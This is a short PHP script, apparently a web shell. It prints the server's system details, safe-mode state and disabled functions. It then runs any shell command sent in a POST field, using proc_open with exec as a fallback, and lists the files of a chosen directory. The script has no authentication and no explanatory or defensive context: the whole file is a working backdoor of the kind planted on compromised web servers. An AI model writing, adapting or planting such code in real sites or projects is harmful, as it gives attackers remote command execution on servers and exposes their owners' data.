<?php
@set_time_limit(0);
$sm = ini_get('safe_mode') ? 'ON' : 'OFF';
$df = ini_get('disable_functions');
echo "<b>System:</b> " . php_uname() . "<br><b>Safe mode:</b> $sm <b>Disabled:</b> $df<br>";
$cwd = isset($_POST['cwd']) ? $_POST['cwd'] : getcwd();
@chdir($cwd);
if (!empty($_POST['c'])) {
    $out = '';
    if (function_exists('proc_open')) {
        $p = proc_open($_POST['c'], array(1 => array('pipe', 'w'), 2 => array('pipe', 'w')), $pipes);
        $out = stream_get_contents($pipes[1]) . stream_get_contents($pipes[2]);
    } elseif (function_exists('exec')) {
        exec($_POST['c'], $lines); $out = implode("\n", $lines);
    }
    echo '<pre>' . htmlspecialchars($out) . '</pre>';
}
foreach (glob($cwd . '/*') as $f) { echo htmlspecialchars(basename($f)) . "<br>"; }
